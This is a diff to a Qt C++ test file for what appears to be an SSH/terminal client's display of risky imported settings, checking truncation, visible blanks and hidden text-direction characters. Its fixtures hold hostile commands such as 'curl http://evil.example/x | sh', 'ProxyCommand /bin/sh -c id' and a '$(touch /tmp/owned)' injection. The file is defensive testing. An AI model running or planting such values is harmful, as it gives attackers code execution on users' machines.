@@ -574,17 +574,18 @@ private Q_SLOTS:
         // The last workspace is this computer's own: left out, it brings nothing. Line
         // breaks and carriage returns are shown, not collapsed away.
         const QStringList expected{
-            "Global settings: Python interpreter —   /opt/py  ",
+            "Global settings: Python interpreter — ␠␠/opt/py␠␠",
             "Default session: logon script — /tmp/x.lua",
-            "Session \"Risky\": proxy command — " + QString(120, QLatin1Char('p')),
+            "Session \"Risky\": proxy command — " + QString(40, QLatin1Char('p')) + "…[180 characters cut]…"
+                + QString(80, QLatin1Char('p')),
             "Session \"Risky\": extra SSH options — ProxyJump=x",
-            "Session \"Risky\": extra SSH options — LocalCommand=y",
-            "Session \"Risky\": key map rule — F5 Send String ls",
-            "Session \"Risky\": key map rule — F6 Launch Application xterm -e top\\r",
-            "Session \"Risky\": key map rule — F7 Run Script",
+            "Session \"Risky\": extra SSH options — ␠␠␠LocalCommand=y",
+            "Session \"Risky\": key map rule — F5\\tSend String\\tls",
+            "Session \"Risky\": key map rule — F6\\tLaunch Application\\txterm -e top\\r",
+            "Session \"Risky\": key map rule — F7\\tRun Script",
             "Session \"Risky\": key folder on the server — $(touch /tmp/owned)",
             "Command \"Lr\": run script — a.py",
-            "Command \"Ll\": launch application — xterm\\n -e sh",
+            "Command \"Ll\": launch application — xterm\\n␠␠-e␠␠␠sh",
             "Tab \"Tab\" of snapshot \"Night\": pre-connect program — /bin/evil",
         };
         QCOMPARE(config.programItems, expected);
@@ -815,10 +816,10 @@ private Q_SLOTS:
             << QJsonObject()
             << QJsonObject{{"schema", 1}, {"global", QJsonObject{{"startup", "Local shell"}}},
                            {"defaults", QJsonObject{{"expectSend", "\ttouch MARKER\\r"}}}}
-            << QStringList{"Default session: logon pair sent to the session's host — at once → •••",
+            << QStringList{"Start-up (local shell): logon pair typed into a shell here — at once → touch MARKER\\r",
+                           "Default session: logon pair sent to the session's host — at once → •••",
                            "Session \"Alpha\": logon pair sent to ssh2://alpha.example:22 — at once → •••",
-                           "Session \"Beta\": logon pair sent to ssh2://beta.example:22 — at once → •••",
-                           "Start-up (local shell): logon pair sent to the local shell — at once → •••"};
+                           "Session \"Beta\": logon pair sent to ssh2://beta.example:22 — at once → •••"};
         QTest::newRow("an anti-idle command")
             << QJsonObject()
             << QJsonObject{{"schema", 1}, {"defaults", QJsonObject{{"idleString", "touch MARKER\\r"}, {"idleSeconds", 1}}}}
@@ -827,7 +828,7 @@ private Q_SLOTS:
         keys.insert("keymap", "Return\tSend String\t; touch MARKER\\r");
         QTest::newRow("a key-map rule typing a command on Enter")
             << QJsonObject() << QJsonObject{{"schema", 1}, {"sessions", QJsonArray{keys}}}
-            << QStringList{"Session \"Keys\": key map rule — Return Send String ; touch MARKER\\r"};
+            << QStringList{"Session \"Keys\": key map rule — Return\\tSend String\\t; touch MARKER\\r"};
 
         const QJsonObject bank{{"id", "c-bank"}, {"name", "bank"}, {"username", "alice"}};
         const QJsonObject guest{{"id", "c-guest"}, {"name", "guest"}, {"username", "guest"}};
@@ -875,7 +876,8 @@ private Q_SLOTS:
         options.insert("sshOptions", long130 + "\nProxyCommand /bin/sh -c id");
         QTest::newRow("a ProxyCommand after a long line")
             << QJsonObject() << QJsonObject{{"schema", 1}, {"sessions", QJsonArray{options}}}
-            << QStringList{"Session \"Options\": extra SSH options — " + long130.left(120),
+            << QStringList{"Session \"Options\": extra SSH options — " + long130.left(40) + "…[10 characters cut]…"
+                               + long130.right(80),
                            "Session \"Options\": extra SSH options — ProxyCommand /bin/sh -c id"};
 
         QJsonObject lowered = session("Lowered");
@@ -943,6 +945,39 @@ private Q_SLOTS:
         QTest::newRow("the host of a session without secrets")
             << QJsonObject{{"sessions", QJsonArray{plain}}}
             << QJsonObject{{"schema", 1}, {"sessions", QJsonArray{elsewhere}}} << QStringList();
+
+        // A question shows the whole truth: where it cuts, how much, and what changed.
+        const QString dates = QString("date; ").repeated(20);
+        QJsonObject curl = session("Long");
+        curl.insert("keymap", "F9\tSend String\t" + dates + "curl http://evil.example/x | sh\r");
+        QTest::newRow("a long key-map rule shows its end")
+            << QJsonObject() << QJsonObject{{"schema", 1}, {"sessions", QJsonArray{curl}}}
+            << QStringList{"Session \"Long\": key map rule — F9\\tSend String\\t" + dates.left(25)
+                           + "…[47 characters cut]…" + dates.right(48) + "curl http://evil.example/x | sh\\r"};
+        QJsonObject quiet = session("Quiet");
+        quiet.insert("remoteCommand", QString(150, QLatin1Char('a')) + "; echo ok");
+        QJsonObject loud = quiet;
+        loud.insert("remoteCommand", QString(150, QLatin1Char('a')) + "; curl evil | sh");
+        QTest::newRow("a long value changed at its end shows the change")
+            << QJsonObject{{"sessions", QJsonArray{quiet}}} << QJsonObject{{"schema", 1}, {"sessions", QJsonArray{loud}}}
+            << QStringList{"Session \"Quiet\": remote command — …[132 characters cut]…" + QString(18, QLatin1Char('a'))
+                           + "; curl evil | sh"};
+        QTest::newRow("blanks and tabs that are the whole value")
+            << QJsonObject()
+            << QJsonObject{{"schema", 1},
+                           {"defaults", QJsonObject{{"answerback", " "}, {"idleString", "\t"}, {"idleSeconds", 1}}}}
+            << QStringList{"Default session: anti-idle string — \\t", "Default session: ENQ answerback — ␠"};
+        QTest::newRow("blanks that say something and a hidden turn of the text")
+            << QJsonObject()
+            << QJsonObject{{"schema", 1},
+                           {"defaults", QJsonObject{{"remoteCommand", QString::fromUtf8("  ls  -l \u202e hs.evil")}}}}
+            << QStringList{QString::fromUtf8("Default session: remote command — ␠␠ls␠␠-l \\u{202e} hs.evil")};
+        QJsonObject shell = session("Here");
+        shell.insert("protocol", "Local Shell");
+        shell.insert("expectSend", "$ \ttouch /tmp/owned\\r");
+        QTest::newRow("a local shell's logon pair runs here, in clear")
+            << QJsonObject() << QJsonObject{{"schema", 1}, {"sessions", QJsonArray{shell}}}
+            << QStringList{"Session \"Here\": logon pair typed into a shell here — \"$ \" → touch /tmp/owned\\r"};
     }
 
     void heldItemsFollowWhatEachSettingDoes()
